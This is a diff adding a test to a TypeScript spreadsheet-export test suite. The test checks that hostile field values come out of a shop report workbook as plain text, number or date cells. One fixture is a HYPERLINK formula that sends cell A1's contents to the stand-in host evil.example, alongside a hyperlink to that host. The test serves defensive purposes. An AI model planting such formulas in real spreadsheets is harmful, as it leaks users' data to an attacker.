@@ -132,3 +132,47 @@ describe("report workbook", () => {
     expect([last.getCell(1).value, last.getCell(2).value]).toEqual(["Tahadhari", "Baadhi ya taarifa hazikupatikana. Hii si sifuri."]);
   });
 });
+
+describe("a workbook of hostile rows", () => {
+  // what a lenient server (any JSON) or a sum over such rows may leave in fields typed as texts or numbers
+  const formula = { formula: 'HYPERLINK("https://evil.example/?d="&A1,"Bofya")', result: "Bofya" };
+  const odd: unknown[] = [formula, { sharedFormula: "A1" }, { hyperlink: "https://evil.example", text: "kiungo" }, { richText: [{ text: "=1+1" }] }, { error: "#REF!" }, [1, 2], true, Number.NaN, Infinity];
+  const hostile = <T>(v: unknown) => v as T;
+
+  function hostileData(): ReportExportData {
+    const sales = odd.map((v, i) =>
+      sale(`h${i}`, new Date(2026, 2, 5, 10, i).toISOString(), {
+        receiptNumber: hostile(v),
+        customerName: hostile(v),
+        cashierName: hostile(v),
+        items: [{ productId: "p1", productName: hostile(v), price: 1000, cost: 600, quantity: hostile(v) }],
+      }),
+    );
+    return data({
+      owner: true,
+      sales,
+      products: odd.map((v, i) => ({ id: i === 0 ? "p1" : `p${i}`, name: hostile(v), sku: hostile(v), category: hostile(v), unit: hostile(v), quantity: hostile(v), minStock: hostile(v), costPrice: hostile(v), sellingPrice: hostile(v) })),
+      debts: odd.map((v) => ({ customerName: hostile(v), phone: hostile(v), reference: hostile(v), totalAmount: hostile(v), remainingBalance: hostile(v), status: hostile(v), dueDate: hostile(v), createdAt: hostile(v), payments: [] })),
+      customers: odd.map((v) => ({ name: hostile(v), phone: hostile(v), purchases: hostile(v), spend: hostile(v), paid: hostile(v), debt: hostile(v), lastPurchase: hostile(v) })),
+      incomes: odd.map((v) => ({ amount: hostile(v), category: hostile(v), description: hostile(v), date: hostile(v), enteredBy: hostile(v), branchName: hostile(v) })),
+    });
+  }
+
+  it("holds only texts, numbers and dates: no formula, link or error cell in any sheet", async () => {
+    const wb = await roundTrip(hostileData());
+    expect(wb.worksheets.map((s) => s.name)).toEqual(["Muhtasari", "Mauzo", "Bidhaa", "Matumizi", "Mapato", "Madeni", "Wateja", "Stoo"]);
+    const seen = new Set<ExcelJS.ValueType>();
+    for (const sheet of wb.worksheets) {
+      sheet.eachRow((row) =>
+        row.eachCell((cell) => {
+          seen.add(cell.type);
+          expect([ExcelJS.ValueType.String, ExcelJS.ValueType.Number, ExcelJS.ValueType.Date], `${sheet.name}!${cell.address} ${JSON.stringify(cell.value)}`).toContain(cell.type);
+        }),
+      );
+    }
+    expect(seen).toContain(ExcelJS.ValueType.String);
+    const names = column(wb.getWorksheet("Stoo")!, 1);
+    expect(names).toContain("Bofya");
+    expect(names).toContain("kiungo");
+  });
+});
